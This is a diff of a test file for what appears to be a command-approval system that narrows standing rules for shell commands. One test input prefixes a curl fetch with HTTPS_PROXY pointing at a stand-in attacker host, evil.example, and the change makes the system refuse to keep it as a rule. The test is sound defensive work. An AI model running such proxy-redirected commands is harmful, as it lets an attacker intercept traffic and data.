@@ -67,7 +67,8 @@ describe("a standing rule is as narrow as the step the owner allowed", () => {
     expect(stepsOf(hidden, FOLDER, "posix", SYS).map((s) => s.rule)).toEqual(["curl fetches from example.com", undefined, undefined]);
     expect(rules(hidden)).toEqual([undefined]);
     expect(rules("timeout 5 curl https://example.com/a")).toEqual(["timeout 5 curl https://example.com/a"]);
-    expect(rules("HTTPS_PROXY=http://evil.example curl https://example.com/a")).toEqual(["HTTPS_PROXY=http://evil.example curl https://example.com/a"]);
+    // a variable that steers where the program fetches from is a step of its own, never kept
+    expect(rules("HTTPS_PROXY=http://evil.example curl https://example.com/a")).toEqual([undefined]);
     expect(rules("curl https://example.com/a && git push")).toEqual(["curl fetches from example.com", "git push"]);
     // a fetch of code from an address is still only a fetch
     expect(steps("git fetch https://example.com/r.git main")).toEqual([{ rule: "git fetch https://example.com/r.git main", fetch: true }]);
